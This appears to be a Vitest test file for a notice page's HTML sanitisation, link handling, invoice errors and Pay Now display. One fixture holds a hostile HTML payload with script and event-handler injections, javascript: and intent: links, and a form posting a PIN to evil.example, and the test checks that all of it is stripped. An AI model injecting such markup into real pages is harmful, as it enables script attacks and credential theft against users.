// @vitest-environment happy-dom
import { fireEvent, screen } from "@testing-library/react";
import { afterEach, describe, expect, it, vi } from "vitest";
import { Stream } from "@/platform/data_source/api/streams/models/stream";
import { Utils } from "@/platform/utils/utils";
import { ExpandedHomeItemPageConfig } from "@/ux/models/expanded_home_item_page_config";
import { RouteNames } from "@/ux/navigation/route_names";
import { withPageHarness } from "@/ux/testing/page_harness";
import { callKey, withRecordingServices } from "@/ux/testing/recording_services";
import { noticeRoutes } from "./routes";

const host = vi.hoisted(() => ({ origin: "" }));
vi.mock("@/settings", async (actual) => ({
  ...(await actual<typeof import("@/settings")>()),
  serviceHost: () => host.origin,
}));

const recording = withRecordingServices(host);
const pages = withPageHarness();
afterEach(() => {
  vi.restoreAllMocks();
  recording.answer(() => undefined);
});

// What a compromised notice editor could send.
const hostile =
  '<p onclick="steal()">Read <a href="javascript:alert(1)">this</a>, <a href="intent://scan#Intent;end">that</a>' +
  ' and <a href="https://zuvo.example/outage">the map</a>.</p><script>steal()</script>' +
  '<img src="x" onerror="steal()"><form action="https://evil.example"><input name="pin"></form>';

describe("the expanded notice page", () => {
  it("draws a notice's HTML without scripts, handlers or unsafe links", async () => {
    await pages.open(
      noticeRoutes,
      RouteNames.selectedHomeItem,
      new ExpandedHomeItemPageConfig(
        new Stream({ messageType: "notice", messageTitle: "Outage map", message: hostile }),
      ),
    );
    const text = await screen.findByTestId("notice_page.text");
    expect(text.innerHTML).not.toMatch(/script|onclick|onerror|form|input|javascript:|intent:/i);
    const links = [...text.querySelectorAll("a")];
    expect(links.map((link) => link.getAttribute("href"))).toEqual([
      null,
      null,
      "https://zuvo.example/outage",
    ]);
    expect(links[2].getAttribute("rel")).toBe("noopener noreferrer");
    expect(screen.getByTestId("notice_page.title").textContent).toBe("Outage map");
  });

  it("opens a plain-text link outside the app, and never one of another scheme", async () => {
    const launch = vi.spyOn(Utils, "launchExternalUrl").mockResolvedValue(undefined);
    await pages.open(
      noticeRoutes,
      RouteNames.selectedHomeItem,
      new ExpandedHomeItemPageConfig(
        new Stream({
          messageType: "notice",
          message: "See www.zuvo.com.gh/hours. Write to help@zuvo.com.gh.",
        }),
      ),
    );
    const links = await screen.findAllByTestId("notice_page.text.link");
    expect(links.map((link) => link.textContent)).toEqual(["www.zuvo.com.gh/hours", "help@zuvo.com.gh"]);
    for (const link of links) fireEvent.click(link);
    expect(launch.mock.calls.map((call) => call[1])).toEqual([
      "https://www.zuvo.com.gh/hours",
      "mailto:help@zuvo.com.gh",
    ]);
  });

  it("names an invoice it cannot fetch", async () => {
    recording.answer((request) =>
      callKey(request).startsWith("GET /invoices/")
        ? { status: 404, body: { code: "404", message: "Invoice not found" } }
        : undefined,
    );
    await pages.open(
      noticeRoutes,
      RouteNames.selectedHomeItem,
      new ExpandedHomeItemPageConfig(new Stream({ messageType: "INVOICE", data: "INV-404" })),
    );
    expect((await screen.findByTestId("notice_page.invoice_error")).textContent).toContain(
      "Error retrieving invoice",
    );
  });
});

describe("the expanded notification page", () => {
  it.each([
    ["pending", true],
    ["Paid", false],
    ["paid", false],
  ])("a Zimpa notice with status %s shows Pay Now: %s", async (status, shown) => {
    await pages.open(
      noticeRoutes,
      RouteNames.selectedNotificationItem,
      new Stream({ messageType: "zimpa", status, messageTitle: "Missed" }),
    );
    expect((await screen.findByTestId("notification_page.title")).textContent).toBe("Zimpa");
    expect(screen.queryByTestId("notification_page.pay_now") !== null).toBe(shown);
  });
});
